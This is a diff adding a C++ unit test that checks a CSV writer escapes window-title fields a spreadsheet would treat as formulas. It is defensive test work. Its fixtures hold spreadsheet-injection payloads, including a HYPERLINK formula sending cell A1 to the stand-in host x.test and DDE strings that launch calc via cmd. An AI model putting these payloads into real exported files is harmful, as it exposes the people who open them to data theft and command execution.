@@ -1,0 +1,44 @@
+#include <gtest/gtest.h>
+
+#include <nlohmann/json.hpp>
+#include <string>
+#include <vector>
+
+#include "record/csv_text.h"
+
+namespace corvane {
+namespace {
+
+struct FieldCase {
+  nlohmann::json value;
+  std::string field;  // as written in the record, before its CRLF
+};
+
+// A window title is whatever a web page or a document calls itself: one that a spreadsheet would
+// run as a formula gets a "'" before it. Numbers are not text and keep their sign.
+TEST(CsvRecord, TextThatASpreadsheetWouldRunIsWrittenAsText) {
+  const std::vector<FieldCase> cases = {
+      {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ouvrir\")",
+       R"csv("'=HYPERLINK(""http://x.test/?""&A1,""Ouvrir"")")csv"},
+      {"+33 1 23 45 67 89", "'+33 1 23 45 67 89"},
+      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {"@SUM(1+9)*cmd|' /C calc'!A0", "'@SUM(1+9)*cmd|' /C calc'!A0"},
+      {"\t=1+1", "'\t=1+1"},
+      {"\r=1+1", "\"'\r=1+1\""},
+      {"Budget = 3 000 €", "Budget = 3 000 €"},
+      {"'=déjà écrit", "'=déjà écrit"},
+      {" =1+1", " =1+1"},
+      {"", ""},
+      {-5, "-5"},
+      {2.5, "2.5"},
+      {nlohmann::json::object({{"a", "=1"}}), R"csv("{""a"":""=1""}")csv"},
+      {nullptr, ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.value.dump());
+    EXPECT_EQ(csv_record({{"window_title", c.value}}, {"window_title"}), c.field + "\r\n");
+  }
+}
+
+}  // namespace
+}  // namespace corvane
